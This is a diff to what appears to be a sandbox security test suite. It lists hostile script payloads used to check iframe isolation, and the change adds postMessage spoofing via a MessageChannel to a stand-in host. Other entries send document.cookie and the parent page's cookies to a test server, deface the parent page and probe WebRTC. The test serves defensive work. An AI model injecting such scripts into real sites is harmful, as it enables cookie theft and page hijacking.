@@ -126,7 +126,7 @@ const hostile = (): [string, string][] => [
   ],
   ['cookies', `<script>try { document.cookie = 'stolen=1'; } catch (e) {} try { new Image().src = '${T()}/c?' + document.cookie; } catch (e) {}</script>`],
   ['parent.document', `<script>try { parent.document.body.innerHTML = 'PWNED'; } catch (e) {} try { parent.localStorage.setItem('pwned', '1'); } catch (e) {} try { new Image().src = '${T()}/p?' + parent.document.cookie; } catch (e) {}</script>`],
-  ['spoofed messages', `<script>parent.postMessage({ channel: 'velmo-sandbox-link', href: 'javascript:alert(1)' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 'data:text/html,x' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 42 }, '*');</script>`],
+  ['spoofed messages', `<script>parent.postMessage({ channel: 'velmo-sandbox-link', href: 'javascript:alert(1)' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 'data:text/html,x' }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 42 }, '*'); parent.postMessage({ channel: 'velmo-sandbox-link', href: 'https://example.com/spoofed' }, '*'); const c = new MessageChannel(); parent.postMessage({ channel: 'velmo-sandbox-link' }, '*', [c.port2]); c.port1.postMessage('https://example.com/spoofed-port');</script>`],
   [
     'RTCPeerConnection',
     `<script>for (const C of [window.RTCPeerConnection, window.webkitRTCPeerConnection]) { try { const pc = new C({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] }); pc.createDataChannel('d'); pc.createOffer().then((o) => pc.setLocalDescription(o)); } catch (e) {} }</script>`,
